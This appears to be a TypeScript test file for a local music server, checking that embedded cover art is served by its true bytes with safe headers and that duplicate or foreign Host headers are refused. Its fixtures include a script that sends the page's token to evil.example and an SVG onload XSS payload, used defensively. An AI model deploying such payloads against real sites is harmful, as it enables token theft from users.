import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import { after, before, describe, it } from 'node:test';
import { drawCover } from '../src/demo/png.ts';
import { toneMp3 } from './fixtures.ts';
import { q, rawHttp, startTestEngine, tempDir, TOKEN, type TestEngine } from './helpers.ts';

// A cover that, served as the tag says, runs on the engine's origin and reads the page's token.
const HOSTILE_HTML = Buffer.from(
  '<!doctype html><html><body><script>fetch("/").then(r=>r.text()).then(t=>' +
    'fetch("https://evil.example/?"+encodeURIComponent(t)))</script></body></html>',
);
const jpeg = Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 16]), Buffer.from('JFIF\0')]);
const gif = Buffer.from('GIF89a\x01\x00\x01\x00\x00\x00\x00;', 'latin1');
const webp = Buffer.concat([
  Buffer.from('RIFF\x1a\x00\x00\x00WEBPVP8 ', 'latin1'),
  Buffer.alloc(14),
]);
const ftyp = (major: string, ...compatible: string[]): Buffer => {
  const box = Buffer.alloc(16 + compatible.length * 4);
  box.writeUInt32BE(box.length, 0);
  box.write(`ftyp${major}`, 4, 'latin1');
  compatible.forEach((b, i) => box.write(b, 16 + i * 4, 'latin1'));
  return Buffer.concat([box, Buffer.alloc(16)]);
};

/** What a file's tag claims its picture is, what the bytes are, and what must be sent. */
const COVERS: Array<{ title: string; claimed: string; data: Buffer; sent: string }> = [
  {
    title: 'Html Cover',
    claimed: 'text/html',
    data: HOSTILE_HTML,
    sent: 'application/octet-stream',
  },
  {
    title: 'Svg Cover',
    claimed: 'image/svg+xml',
    data: Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>'),
    sent: 'application/octet-stream',
  },
  { title: 'Png As Html', claimed: 'text/html', data: drawCover('png'), sent: 'image/png' },
  { title: 'Jpeg As Png', claimed: 'image/png', data: jpeg, sent: 'image/jpeg' },
  { title: 'Gif Cover', claimed: 'image/jpeg', data: gif, sent: 'image/gif' },
  { title: 'Webp Cover', claimed: 'text/plain', data: webp, sent: 'image/webp' },
  { title: 'Avif Cover', claimed: 'image/jpeg', data: ftyp('avif', 'mif1'), sent: 'image/avif' },
  {
    title: 'Avif Brand',
    claimed: 'image/avif',
    data: ftyp('mif1', 'miaf', 'avif'),
    sent: 'image/avif',
  },
  {
    title: 'Heic Cover',
    claimed: 'image/avif',
    data: ftyp('heic', 'mif1'),
    sent: 'application/octet-stream',
  },
];

const HEADERS_ON_EVERY_ANSWER = {
  'x-content-type-options': 'nosniff',
  'referrer-policy': 'no-referrer',
  'x-frame-options': 'DENY',
};

function assertSafeHeaders(headers: Record<string, string>, what: string): void {
  for (const [name, value] of Object.entries(HEADERS_ON_EVERY_ANSWER))
    assert.equal(headers[name], value, `${name} on ${what}`);
}

describe('what the engine sends a browser', () => {
  let engine: TestEngine;
  const music = tempDir('hostile-music');
  const web = tempDir('hostile-web');
  let deviceCopy = '';

  before(async () => {
    fs.mkdirSync(path.join(music, 'Cover Band'), { recursive: true });
    for (const c of COVERS)
      fs.writeFileSync(
        path.join(music, 'Cover Band', `${c.title}.mp3`),
        toneMp3(c.title, 'Cover Band', 1, 1, { mime: c.claimed, data: c.data }),
      );
    fs.writeFileSync(
      path.join(web, 'index.html'),
      '<!doctype html><html><head></head><body><div id="root"></div></body></html>',
    );
    engine = await startTestEngine({ musicDir: music, webDir: web });
    // the same hostile song among the phone's own files, which the file routes read
    deviceCopy = path.join(engine.dataDir, 'device', 'hostile.mp3');
    fs.copyFileSync(path.join(music, 'Cover Band', 'Html Cover.mp3'), deviceCopy);
  });
  after(async () => engine.stop());

  const get = (target: string, extra = ''): ReturnType<typeof rawHttp> =>
    rawHttp(engine.port, `GET ${target} HTTP/1.1\nHost: 127.0.0.1:${engine.port}\n${extra}`);

  it('serves a cover only as the image its bytes show, never as the tag claims', async () => {
    for (const c of COVERS) {
      const found = await engine.postJson('/search', { query: c.title, limit: 1 });
      const art = String(found.body.results[0]?.artwork_url ?? '');
      assert.match(art, /\/api\/art\/[0-9a-f]{20}\?/, c.title);
      const r = await get(new URL(art).pathname + new URL(art).search);
      assert.equal(r.status, 200, c.title);
      assert.equal(r.headers['content-type'], c.sent, c.title);
      assert.ok(r.body.equals(c.data), `${c.title}: the bytes are sent as they are`);
      if (c.sent.startsWith('image/')) assert.equal(r.headers['content-disposition'], undefined);
      else assert.equal(r.headers['content-disposition'], 'attachment', c.title);
      assertSafeHeaders(r.headers, c.title);
    }
  });

  it('never serves the HTML picture inside a file as a page', async () => {
    const r = await get(`/api/local/artwork?${q({ path: deviceCopy, _t: TOKEN })}`);
    assert.equal(r.status, 200);
    assert.equal(r.headers['content-type'], 'application/octet-stream');
    assert.equal(r.headers['content-disposition'], 'attachment');
    assert.match(r.headers['content-security-policy'] ?? '', /sandbox/);
    assert.ok(r.body.equals(HOSTILE_HTML));
    assertSafeHeaders(r.headers, 'the file route');
  });

  it('marks every answer, refusals and errors included', async () => {
    const host = `Host: 127.0.0.1:${engine.port}`;
    const answers: Array<[string, string, number]> = [
      ['the page', `GET / HTTP/1.1\n${host}`, 200],
      ['health', `GET /health HTTP/1.1\n${host}`, 200],
      ['an API answer', `GET /api/home?_t=${TOKEN} HTTP/1.1\n${host}`, 200],
      ['no token', `GET /api/home HTTP/1.1\n${host}`, 401],
      ['a foreign host', `GET /api/home?_t=${TOKEN} HTTP/1.1\nHost: evil.example`, 403],
      ['a bad parameter', `GET /api/art/nope?_t=${TOKEN} HTTP/1.1\n${host}`, 400],
      ['a missing file', `GET /nothing.js HTTP/1.1\n${host}`, 404],
      ['an unknown route', `POST /nothing HTTP/1.1\n${host}`, 404],
      ['a broken escape', `GET /api/art/%E0%A4%A?_t=${TOKEN} HTTP/1.1\n${host}`, 400],
      ['a broken escape in a file path', `GET /%zz HTTP/1.1\n${host}`, 400],
      [
        'a range outside the file',
        `GET /api/local/file?${q({ path: deviceCopy, _t: TOKEN })} HTTP/1.1\n${host}\nRange: bytes=99999999-`,
        416,
      ],
      ['a request that cannot be read', 'GET / HTTP/1.1\nHost: x\nBad Header\n', 400],
    ];
    for (const [what, head, status] of answers) {
      const r = await rawHttp(engine.port, head);
      assert.equal(r.status, status, what);
      assertSafeHeaders(r.headers, what);
    }
    const page = await get('/');
    const validated = await get('/', `If-None-Match: ${page.headers.etag}`);
    assert.equal(validated.status, 304);
    assertSafeHeaders(validated.headers, 'a page not modified');
  });

  it('refuses a request with two Host headers, whichever comes first', async () => {
    const own = `127.0.0.1:${engine.port}`;
    for (const target of ['/', `/api/home?_t=${TOKEN}`, '/health'])
      for (const hosts of [
        [own, 'evil.example'],
        ['evil.example', own],
        [own, own],
      ]) {
        const r = await rawHttp(
          engine.port,
          `GET ${target} HTTP/1.1\n${hosts.map((h) => `Host: ${h}`).join('\n')}`,
        );
        assert.equal(r.status, 400, `${target} ${hosts.join(' + ')}`);
        assert.ok(!r.body.toString().includes(TOKEN), 'the token stays in');
        assertSafeHeaders(r.headers, 'two hosts');
      }
    const one = await get('/');
    assert.equal(one.status, 200);
    assert.ok(one.body.toString().includes(TOKEN));
  });
});
